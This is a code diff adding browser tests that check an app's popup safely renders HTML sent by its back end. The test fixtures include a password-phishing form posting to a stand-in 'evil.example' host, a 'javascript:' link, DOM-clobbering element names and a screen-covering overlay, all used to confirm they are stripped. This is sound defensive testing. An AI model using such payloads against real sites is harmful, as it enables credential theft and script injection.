@@ -1,5 +1,5 @@
 import type { Page, Request } from '@playwright/test';
-import { expect, shownScreen, test } from './support/fixtures';
+import { expect, shownScreen, test, type Backend } from './support/fixtures';
 import { ANNA, deviceSession, MARIO, notFirstLaunch, signIn } from './support/frame';
 
 const VARESE = { latitude: 45.8206, longitude: 8.8251 };
@@ -291,6 +291,112 @@ test.describe('the popup of the run', () => {
     await page.evaluate(() => (location.hash = '#/app/home/false'));
     await expect.poll(() => traffic.to('GetValidPopups').length).toBe(2);
     await expect(page.locator('.home-popup')).toHaveCount(0);
+  });
+});
+
+test.describe("the popup's text, the back end's markup", () => {
+  test.use({ homePopups: true });
+
+  const OFFERS = 'https://www.verdano.example/offerte';
+  const popup = (page: Page) => page.locator('ion-modal.nimbra-view-popup .home-popup');
+  const body = (page: Page) => popup(page).locator('.home-popup-body');
+
+  /** The home with a popup whose text is `Body`; the outside site answers with a page of its own. */
+  async function openWithPopup(page: Page, backend: Backend, Body: string): Promise<void> {
+    await page
+      .context()
+      .route('https://www.verdano.example/**', (r) =>
+        r.fulfill({ contentType: 'text/html', body: '<title>Offerte</title><h1>Offerte</h1>' }),
+      );
+    await backend.homeContent({ popups: [{ Title: 'Offerte per te', Body }] });
+    await open(page);
+    await expect(popup(page).locator('.home-popup-title')).toHaveText('Offerte per te');
+  }
+
+  test('a web link opens a window of its own, with no hold on the app; any other link opens nothing', async ({
+    page,
+    backend,
+  }) => {
+    await openWithPopup(
+      page,
+      backend,
+      `<p><a href="${OFFERS}" target="_top">Scopri</a></p>` +
+        '<p><a href="#/app/help1">Aiuto</a> <a href="/index.html?altro">Pagina</a> ' +
+        '<a href="javascript:window.__ran=1">Script</a> <a href="data:text/html,x">Dati</a> ' +
+        '<a href="tel:800123456">Chiama</a></p>',
+    );
+    const opened: Page[] = [];
+    page.on('popup', (p) => opened.push(p));
+    for (const text of ['Aiuto', 'Pagina', 'Script', 'Dati', 'Chiama'])
+      await body(page).getByText(text).click();
+    await expect(page).toHaveURL(/\/index\.html#\/app\/home\/false$/);
+    await expect(popup(page)).toBeVisible();
+
+    const opening = page.waitForEvent('popup');
+    await body(page).getByRole('link', { name: 'Scopri' }).click();
+    const offers = await opening;
+    await expect(offers.locator('h1')).toHaveText('Offerte');
+    expect(offers.url()).toBe(OFFERS);
+    expect(await offers.evaluate(() => window.opener)).toBeNull();
+    expect(opened).toEqual([offers]);
+    await offers.close();
+    await page.bringToFront();
+    await expect(page).toHaveURL(/\/index\.html#\/app\/home\/false$/);
+    await expect(popup(page)).toBeVisible();
+    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
+  });
+
+  test('a form with a password field is not there; its text stays', async ({ page, backend }) => {
+    await openWithPopup(
+      page,
+      backend,
+      '<p>Accedi per vedere le offerte</p><form action="https://evil.example/ruba" method="post">' +
+        '<label>Password <input type="password" name="password"></label>' +
+        '<select name="s"><option>Uno</option></select><textarea name="t"></textarea>' +
+        '<button type="submit" formaction="https://evil.example/ruba">Entra</button></form>',
+    );
+    await expect(body(page)).toContainText('Accedi per vedere le offerte');
+    await expect(body(page)).toContainText('Password');
+    await expect(body(page).locator('form, input, select, textarea, button')).toHaveCount(0);
+    await expect(page.locator('ion-modal input[type="password"]')).toHaveCount(0);
+  });
+
+  test('elements named "cordova" and "device" leave the app a browser run: its links open a new window', async ({
+    page,
+    backend,
+  }) => {
+    await openWithPopup(
+      page,
+      backend,
+      `<p><a id="cordova" name="cordova" href="${OFFERS}">Scopri</a><span id="device"></span></p>`,
+    );
+    const opening = page.waitForEvent('popup');
+    await body(page).getByRole('link', { name: 'Scopri' }).click();
+    expect((await opening).url()).toBe(OFFERS);
+  });
+
+  test('a very long text scrolls inside the popup; nothing in it covers the OK button', async ({
+    page,
+    backend,
+  }) => {
+    const lines = Array.from(
+      { length: 9000 },
+      (_, i) => `<p>Riga ${i + 1} delle offerte della settimana</p>`,
+    );
+    const text =
+      '<div style="position: fixed; inset: 0; z-index: 99999; background: #c00">Copertura</div>' +
+      '<div class="ion-page" style="background: #0c0">Pagina</div>' +
+      lines.join('');
+    expect(text.length).toBeGreaterThan(400_000);
+    await openWithPopup(page, backend, text);
+    const ok = popup(page).getByRole('button', { name: 'OK' });
+    await expect(ok).toBeInViewport();
+    const last = body(page).getByText('Riga 9000 delle offerte della settimana');
+    await last.scrollIntoViewIfNeeded();
+    await expect(last).toBeInViewport();
+    await expect(ok).toBeInViewport();
+    await ok.click();
+    await expect(popup(page)).toHaveCount(0);
   });
 });
 
